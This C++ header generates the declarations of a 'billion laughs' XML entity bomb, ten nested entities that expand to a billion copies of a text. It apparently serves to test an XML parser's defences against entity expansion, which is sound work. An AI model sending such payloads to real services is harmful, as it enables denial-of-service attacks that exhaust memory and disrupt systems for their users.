#pragma once

// The declarations of an entity bomb ("billion laughs"): entity <prefix>0 holds the text given, and
// <prefix>1 to <prefix>9 each hold ten references to the one before, so that <prefix>9 stands for
// 10^9 copies of the text. Wrap them in a document type declaration's internal subset.

#include <string>

inline std::u16string QoEntityBombDeclarations(const std::u16string& prefix, const std::u16string& text)
{
    std::u16string out = u"<!ENTITY " + prefix + u"0 '" + text + u"'>";
    for (int i = 1; i <= 9; ++i)
    {
        out += u"<!ENTITY " + prefix + char16_t(u'0' + i) + u" '";
        for (int k = 0; k < 10; ++k)
            out += u"&" + prefix + char16_t(u'0' + i - 1) + u";";
        out += u"'>";
    }
    return out;
}
